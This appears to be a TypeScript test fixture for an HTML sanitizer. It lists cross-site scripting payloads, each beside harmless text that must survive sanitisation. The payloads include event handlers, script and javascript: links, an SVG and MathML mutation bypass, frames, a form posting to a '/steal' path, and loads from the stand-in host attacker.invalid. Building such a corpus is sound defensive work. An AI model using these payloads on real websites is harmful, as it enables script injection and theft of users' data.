/**
 * Server HTML that tries to run script or reach another host, each case beside a harmless text that
 * must survive. A script that runs logs MARKER or opens a dialog; every foreign address is on
 * FOREIGN_HOST.
 */
export const MARKER = 'XSS-RAN';
/**
 * `.invalid` is a reserved top-level domain that public DNS never resolves, so an address that
 * does slip through still reaches no real server.
 */
export const FOREIGN_HOST = 'attacker.invalid';
const F = `http://${FOREIGN_HOST}`;
/**
 * Holds single quotes but no double quote, so it can sit inside the double-quoted attributes
 * below, such as `onerror="..."`, without ending them early. The log comes before the dialog, so
 * the marker is out even where `alert` blocks or throws.
 */
const RUN = `console.log('${MARKER}');alert(1)`;

export interface XssCase {
  name: string;
  html: string;
  /** Text a reader should still see, if any. */
  kept?: string;
}

/**
 * The kept text sits either beside the hostile markup or inside it. For the `details`,
 * `javascript:` link and CSS expression cases it is a child of the offending element, so dropping
 * that whole element loses the text: only the attribute may go. In the rest it has its own
 * paragraph, which must outlive the removal of its neighbours. Each kept text is different, so a
 * match can come only from its own case.
 */
export const XSS_CORPUS: XssCase[] = [
  { name: 'event handler on a picture', html: `<p>推拿</p><img src="x.png" onerror="${RUN}">`, kept: '推拿' },
  {
    name: 'event handler on a plain element',
    html: `<details open ontoggle="${RUN}">艾灸</details>`,
    kept: '艾灸',
  },
  {
    name: 'script element, inline and from another host',
    html: `<p>刮痧</p><script>${RUN}</script><script src="${F}/x.js"></script>`,
    kept: '刮痧',
  },
  { name: 'javascript: link', html: `<a href="javascript:${RUN}">拔罐</a>`, kept: '拔罐' },
  {
    name: 'SVG with a handler, a script and a script link',
    html: `<svg onload="${RUN}"><script>${RUN}</script><a href="javascript:${RUN}"><text>x</text></a></svg><p>足疗</p>`,
    kept: '足疗',
  },
  {
    name: 'MathML mutation',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math><p>肩颈</p>`,
    kept: '肩颈',
  },
  {
    name: 'meta refresh to another host',
    html: `<meta http-equiv="refresh" content="0;url=${F}/refresh"><p>理疗</p>`,
    kept: '理疗',
  },
  {
    name: 'CSS expression and an imported style sheet',
    html: `<p style="width:expression(${RUN})">经络</p><style>@import '${F}/x.css';</style>`,
    kept: '经络',
  },
  { name: 'style sheet link', html: `<link rel="stylesheet" href="${F}/y.css"><p>头疗</p>`, kept: '头疗' },
  {
    name: 'nested frames',
    html: `<iframe src="${F}/frame"></iframe><iframe srcdoc="<script>${RUN}</script>"></iframe><p>采耳</p>`,
    kept: '采耳',
  },
  {
    name: 'plug-in content',
    html: `<object data="${F}/x.swf"></object><embed src="${F}/y.swf"><p>热敷</p>`,
    kept: '热敷',
  },
  {
    name: 'form posting elsewhere, with a focus handler',
    html: `<form action="${F}/steal"><input name="q" autofocus onfocus="${RUN}"><button formaction="${F}/b">提交</button></form><p>按摩</p>`,
    kept: '按摩',
  },
  {
    name: 'base address pointing elsewhere',
    html: `<base href="${F}/"><img src="pixel.png"><p>正骨</p>`,
    kept: '正骨',
  },
  {
    name: 'media from another host',
    html: `<audio src="${F}/a.mp3" autoplay></audio><video autoplay><source src="${F}/v.mp4"></video><p>养生</p>`,
    kept: '养生',
  },
];
